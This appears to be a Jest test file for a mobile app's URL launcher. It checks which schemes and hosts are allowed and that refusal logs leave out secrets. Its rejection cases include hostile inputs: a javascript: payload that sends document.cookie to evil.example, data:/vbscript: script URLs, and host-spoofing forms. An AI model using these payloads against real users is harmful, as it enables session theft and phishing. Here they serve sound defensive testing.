/*
 * Checks the launcher in two layers: isAllowedUrl, which decides by the address alone, and
 * openUrl, which applies that decision before it calls the registered backend. Plain http depends
 * on isDevelopmentBuild(), so one group switches the build to release and puts the shared flag and
 * config back afterwards. The openUrl group installs a new recording backend and a new log before
 * each test, because both live in module variables.
 */
import { Linking } from 'react-native';
import { config, overrideConfig } from '../config';
import { RecordingLauncher, createPlatformLauncher, isAllowedUrl, isDevelopmentBuild, openUrl, setLauncherBackend } from './launcher';
import { setLogSink } from './log';

describe('which addresses may be opened', () => {
  it.each([
    'https://kasbuku.id/lupa-password',
    'HTTPS://Kasbuku.id',
    'https://portal.kasbuku.id/session?token=abc#x',
    'mailto:support@kasbuku.local',
    'market://details?id=id.kasbuku.mobile',
    'http://127.0.0.1:8787/download/apk',
    'http://127.1.2.3/',
    'http://localhost',
    'http://LOCALHOST:19006/register',
    'http://[::1]:8787/',
  ])('allows %s', (url) => {
    expect(isAllowedUrl(url)).toBe(true);
  });

  it.each([
    ['', 'empty'],
    ['javascript:alert(1)', 'script'],
    ['data:text/html,<script>x</script>', 'data'],
    ['file:///data/data/id.kasbuku.mobile/x', 'file'],
    ['intent://scan/#Intent;scheme=zxing;end', 'android intent'],
    ['tel:+62811', 'telephone'],
    ['kasbuku://internal', 'own deep link'],
    ['http://kasbuku.id/', 'plain http to the internet'],
    ['http://192.168.1.10:8787/', 'plain http to the LAN'],
    ['http://127.0.0.1.evil.example/', 'loopback-looking name'],
    ['http://localhost.evil.example/', 'localhost-looking name'],
    ['http://127.0.0.1@evil.example/', 'user info that hides the host'],
    ['http://127.0.0.300/', 'octet out of range'],
    ['http://[::2]/', 'other IPv6'],
    ['https://', 'no host'],
    ['https:kasbuku.id', 'no authority'],
    ['https://kasbuku.id/ x', 'white space'],
    ['https://kasbuku.id\\@evil.example', 'backslash'],
    ['https://kasbuku.id/\nx', 'control character'],
    ['mailto:', 'empty mail address'],
    ['market:', 'empty store address'],
    ['//kasbuku.id', 'no scheme'],
  ])('refuses %s (%s)', (url) => {
    expect(isAllowedUrl(url)).toBe(false);
  });
});

// The first column only names the test. The plain http row is refused in a development build too,
// since its host is not loopback.
describe('each kind of address the app opens', () => {
  // Where the address comes from decides nothing: each is checked by its scheme alone.
  it.each([
    ['update package from the status answer', 'https://kasbuku.example/download/apk?v=1.5.7', true],
    ['update package over plain http to the internet', 'http://kasbuku.example/download/apk', false],
    ['update package as a file on the device', 'file:///sdcard/Download/kasbuku.apk', false],
    ['signed-in web session', 'https://kasbuku.example/web-session/AbC_123-xyz', true],
    ['web session turned into script', 'javascript:fetch("https://evil.example/?"+document.cookie)', false],
    ['store page in the store app', 'market://details?id=id.kasbuku.mobile', true],
    ['store page on the web', 'https://play.google.com/store/apps/details?id=id.kasbuku.mobile', true],
    ['store page as an Android intent', 'intent://details?id=x#Intent;scheme=market;end', false],
    ['support address', 'mailto:support@kasbuku.local?subject=Bantuan', true],
    ['link in a notification', 'data:text/html;base64,PHNjcmlwdD4=', false],
    ['link in an assistant reply', 'vbscript:msgbox(1)', false],
    ['link with a scheme in other letter case', 'JaVaScRiPt:alert(1)', false],
  ])('%s: %s opened %p', (_source, url, allowed) => {
    expect(isAllowedUrl(url)).toBe(allowed);
  });
});

describe('plain http in a release build', () => {
  // Both values are read while the tests are being collected, before the hook below changes them.
  const origin = config.serviceOrigin;
  const dev = (global as { __DEV__?: boolean }).__DEV__;
  beforeEach(() => {
    // Both settings have to change: either a development bundle or a plain http origin is enough
    // for isDevelopmentBuild() to answer true.
    (global as { __DEV__?: boolean }).__DEV__ = false;
    overrideConfig({ serviceOrigin: 'https://kasbuku.example' });
  });
  afterEach(() => {
    // The flag is global and the config is shared, so without this later tests would run as a
    // release build.
    (global as { __DEV__?: boolean }).__DEV__ = dev;
    overrideConfig({ serviceOrigin: origin });
  });

  it('is not a development build', () => {
    expect(isDevelopmentBuild()).toBe(false);
  });

  // In a release build http is refused before the host is looked at, so the form of the loopback
  // address makes no difference.
  it.each(['http://127.0.0.1:8787/download/apk', 'http://localhost/', 'http://[::1]:8787/'])('refuses even the loopback address %s', (url) => {
    expect(isAllowedUrl(url)).toBe(false);
  });

  it.each(['https://kasbuku.example/lupa-password', 'mailto:support@kasbuku.local', 'market://details?id=id.kasbuku.mobile'])('still opens %s', (url) => {
    expect(isAllowedUrl(url)).toBe(true);
  });

  it('a build made for a local stand-in (plain http origin) counts as development', () => {
    // The bundle flag is still false here, so the http origin alone turns the answer to true.
    overrideConfig({ serviceOrigin: 'http://127.0.0.1:18787' });
    expect(isDevelopmentBuild()).toBe(true);
    expect(isAllowedUrl('http://127.0.0.1:18787/lupa-password')).toBe(true);
  });
});

describe('openUrl', () => {
  let log: string[];
  let recording: RecordingLauncher;
  beforeEach(() => {
    log = [];
    setLogSink((line) => log.push(line));
    recording = new RecordingLauncher();
    setLauncherBackend(recording);
  });

  // The false case shows that the backend's own answer comes through, not merely the fact that it
  // was called.
  it.each([true, false])('hands an allowed address to the backend and answers its result (%p)', async (answer) => {
    recording.answer = answer;
    await expect(openUrl('https://kasbuku.id/register')).resolves.toBe(answer);
    expect(recording.opened).toEqual(['https://kasbuku.id/register']);
  });

  it('refuses without calling the backend and logs without the address', async () => {
    await expect(openUrl('javascript:steal("SECRET")')).resolves.toBe(false);
    expect(recording.opened).toEqual([]);
    // The single line carries the reason for the refusal, here the scheme, and nothing of the
    // address.
    expect(log).toHaveLength(1);
    expect(log[0]).toMatch(/^\[Launcher\] /);
    expect(log[0]).not.toContain('SECRET');
  });

  it('answers false for a backend that throws, logging the error without the address', async () => {
    const url = 'https://portal.kasbuku.id/web-session?sig=SECRET';
    // The error text quotes the address, as a platform error may. The launcher replaces it before
    // logging, which leaves "Could not open URL '<alamat>': No Activity found".
    setLauncherBackend({
      open: async () => {
        throw new Error(`Could not open URL '${url}': No Activity found`);
      },
    });
    await expect(openUrl(url)).resolves.toBe(false);
    expect(log.join('\n')).toContain('[Launcher] Gagal membuka alamat');
    expect(log.join('\n')).not.toContain('SECRET');
  });

  it('uses Linking on the device without asking first whether the address can be opened', async () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValueOnce(true);
    const canOpen = jest.spyOn(Linking, 'canOpenURL');
    setLauncherBackend(createPlatformLauncher());
    await expect(openUrl('mailto:support@kasbuku.local')).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith('mailto:support@kasbuku.local');
    expect(canOpen).not.toHaveBeenCalled();

    // The rejection passes through the platform launcher, which does not catch it, and becomes
    // false in openUrl.
    open.mockRejectedValueOnce(new Error('no handler'));
    await expect(openUrl('market://details?id=id.kasbuku.mobile')).resolves.toBe(false);
  });
});
